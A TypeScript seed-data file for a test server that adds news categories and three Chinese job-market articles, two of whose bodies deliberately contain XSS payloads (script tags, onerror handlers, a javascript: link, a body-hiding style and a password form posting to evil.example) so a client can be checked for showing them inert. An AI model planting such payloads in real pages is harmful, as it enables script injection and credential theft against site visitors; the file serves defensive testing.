// More of the seeded news: the categories, articles with many pictures, and a few bodies that try to run
// script in the reader's page (the client must show them inert).
import { setNewsCategories } from './newsClasses.ts';
import type { NewsRecord, ServerState } from './state.ts';

/**
 * Put before picture paths inside article bodies only; `thumbimg` keeps the bare path, so whoever
 * shows a thumbnail has to supply the prefix.
 */
const BACKEND = '/zr7/backend/web';
/**
 * Six pictures are used in turn: 0 gives n1.svg, 5 gives n6.svg and 6 gives n1.svg again.
 */
const picture = (n: number) => `/images/news/n${(n % 6) + 1}.svg`;

/**
 * The four-character prefix and 28 padded digits make 32 characters; n = 1 gives C3A9, 27 zeros
 * and a 1.
 */
function uuid(n: number): string {
  return `C3A9${String(n).padStart(28, '0')}`;
}

/**
 * `thumbimg` is a comma-separated list: four paths in the first article, one in the second, and an
 * empty text for none in the third. The hostile parts are stored as written.
 */
const MORE: Array<Omit<NewsRecord, 'uuid' | 'hit'> & { hit?: number }> = [
  {
    catid: '4',
    title: '图说长沙：二十张照片看招聘季',
    source: 'Tessaly同城',
    createtime: '2024-05-27 10:00:00',
    thumbimg: [0, 1, 2, 3].map(picture).join(','),
    content: Array.from(
      { length: 20 },
      (_, i) => `<p>第${i + 1}张：招聘会现场。</p><p><img src="${BACKEND}${picture(i)}" alt="现场${i + 1}"></p>`,
    ).join(''),
  },
  {
    catid: '1',
    title: '求职者注意：这类“高薪”广告是陷阱',
    source: '长沙晚报',
    createtime: '2024-05-25 08:30:00',
    thumbimg: picture(2),
    content:
      '<p>警方提醒，不要轻信链接。</p><img src="x" onerror="document.title=\'pwned\'"><script>document.title="pwned"</script>' +
      '<a href="javascript:document.title=\'pwned\'">点此领取</a><iframe src="about:blank"></iframe>' +
      '<p onclick="document.title=\'pwned\'">遇到可疑招聘，请拨打举报电话。</p>',
  },
  {
    catid: '2',
    title: '简历模板大全（附表格）',
    source: '职场周刊',
    createtime: '2024-05-23 15:20:00',
    thumbimg: '',
    content:
      '<table><tbody><tr><th>栏目</th><th>要点</th></tr><tr><td>基本信息</td><td>姓名、电话</td></tr></tbody></table>' +
      '<style>body{display:none}</style><form action="https://evil.example/"><input name="pw"></form>' +
      '<p>按表格整理即可。</p><svg><script>document.title="pwned"</script></svg>' +
      '<x-card><b>卡片</b><script>document.title="pwned"</script><img src="x" onerror="document.title=\'pwned\'"></x-card>',
  },
];

export function seedNewsMore(state: ServerState): void {
  setNewsCategories(state, [
    { id: '1', title: '本地新闻', isopen: '1' },
    { id: '2', title: '职场资讯', isopen: '1' },
    { id: '3', title: '政策解读', isopen: '1' },
    { id: '4', title: '图片新闻', isopen: '1' },
    { id: '5', title: '内部公告', isopen: '0' },
  ]);
  // The spread order matters: `hit` stands before the entry, so an entry with its own count keeps
  // it, and `uuid` stands after it. The three articles get 500, 511 and 522 hits.
  const more = MORE.map((m, i) => ({ hit: 500 + i * 11, ...m, uuid: uuid(i + 1) }));
  // Builds a new array and leaves the old one unsorted. Comparing the times as text puts the
  // newest first because they all have the same fixed-width form. A second call would append the
  // same articles again, so run it once per state.
  state.news = [...state.news, ...more].sort((a, b) => b.createtime.localeCompare(a.createtime));
}
